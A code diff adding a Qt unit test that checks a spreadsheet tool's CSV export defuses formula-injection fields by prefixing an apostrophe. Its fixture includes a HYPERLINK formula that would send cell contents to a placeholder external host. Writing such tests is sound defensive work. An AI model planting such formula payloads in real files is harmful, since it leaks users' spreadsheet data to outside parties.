@@ -122,6 +122,25 @@ private slots:
         QCOMPARE(w.pointers, std::vector<Pointer>({Pointer::Busy, Pointer::Arrow}));
     }
 
+    // The comma-separated file defuses every field a spreadsheet would run as a formula, its
+    // workbook and sheet too, before it quotes; numbers stand as they are, and so do the fields
+    // copied with places.
+    void formulasInTheCsvFileAreDefused() {
+        World w;
+        w.results.append("=HYPERLINK(\"http://x.example/?x=\"&A1, \"x\")",
+                         {"=evil.xlsx", "@S", 0, 0});
+        w.results.append("-5", {"/d/plain.xlsx", "+S", 1, 1});
+        w.results.append("\rline", {"/d/plain.xlsx", "-3", 2, 2});
+        QCOMPARE(placesCsvText(w.results, {0, 1, 2}),
+                 QString("Workbook,Sheet,Cell,Result\r\n"
+                         "'=evil.xlsx,'@S,A1,\"'=HYPERLINK(\"\"http://x.example/?x=\"\"&A1, "
+                         "\"\"x\"\")\"\r\n"
+                         "/d/plain.xlsx,'+S,B2,-5\r\n"
+                         "/d/plain.xlsx,-3,C3,\"'\rline\"\r\n"));
+        QCOMPARE(placesTabText(w.results, {1}), QString("/d/plain.xlsx\t+S\tB2\t-5\r\n"));
+        QVERIFY(placesTabText(w.results, {0}).startsWith("=evil.xlsx\t@S\tA1\t\"=HYPERLINK("));
+    }
+
     // The workbook opens with the desktop's program, and its folder; the address holds the
     // name's very bytes. A row without a workbook opens nothing; a workbook gone says so.
     void opensTheWorkbookAndItsFolder() {
